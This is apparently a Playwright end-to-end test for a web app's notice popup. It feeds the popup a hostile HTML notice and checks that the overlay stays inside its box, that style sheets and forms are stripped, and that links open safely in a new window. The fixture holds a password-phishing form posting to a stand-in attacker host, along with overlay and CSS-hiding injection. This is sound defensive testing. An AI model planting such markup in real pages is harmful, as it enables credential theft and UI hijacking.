// The service's notices on screen: whatever their HTML says, it stays inside the notice's box and
// its links open outside the app.
import type { Browser } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { TEST_USERS } from '../service/users'
import { launchBrowser, openApp } from './browser'

let browser: Browser

beforeAll(async () => {
  browser = await launchBrowser()
})

afterAll(async () => {
  await browser?.close()
})

const HOSTILE_NOTICE =
  '<div id="overlay" style="position: fixed; inset: 0; z-index: 99999; background: red">盖住整个应用</div>' +
  '<style>.kit-page { display: none !important } body { background: red }</style>' +
  '<p>新版本上线</p><a id="plain" href="https://example.test/news">查看详情</a>' +
  '<form action="https://evil.test/steal"><input name="password" placeholder="请输入密码"><button>登录</button></form>'

describe('notices', () => {
  it('keep a fixed overlay inside their box, lose their style sheet and form, and open links in a new window', async () => {
    const { context, page } = await openApp(browser, {
      token: TEST_USERS.member.token,
      path: '/#/pages/content/content',
      beforeStart: async (page) => {
        await page.route((url) => url.pathname === '/api/notice', (route) => route.fulfill({ json: { code: 0, msg: 'success', data: [{ id: 77, content: HOSTILE_NOTICE }] } }))
      },
    })
    const box = page.locator('.update-anno__content')
    await box.getByText('新版本上线').waitFor({ timeout: 10_000 })

    expect(await box.locator('style, form, input, button').count()).toBe(0)
    expect(await page.locator('.kit-page[data-route="pages/content/content"]').isVisible()).toBe(true)
    const [overlay, within] = await Promise.all([box.locator('#overlay').boundingBox(), box.boundingBox()])
    expect(overlay!.x).toBeGreaterThanOrEqual(within!.x)
    expect(overlay!.y).toBeGreaterThanOrEqual(within!.y)
    expect(overlay!.x + overlay!.width).toBeLessThanOrEqual(within!.x + within!.width + 0.5)
    // the popup's own button stays on top and usable
    expect(await page.evaluate(() => document.elementFromPoint(5, 5)?.id)).not.toBe('overlay')

    const link = box.locator('#plain')
    expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
    await page.getByRole('button', { name: '我知道了' }).click()
    await box.waitFor({ state: 'hidden' })
    await context.close()
  })
})
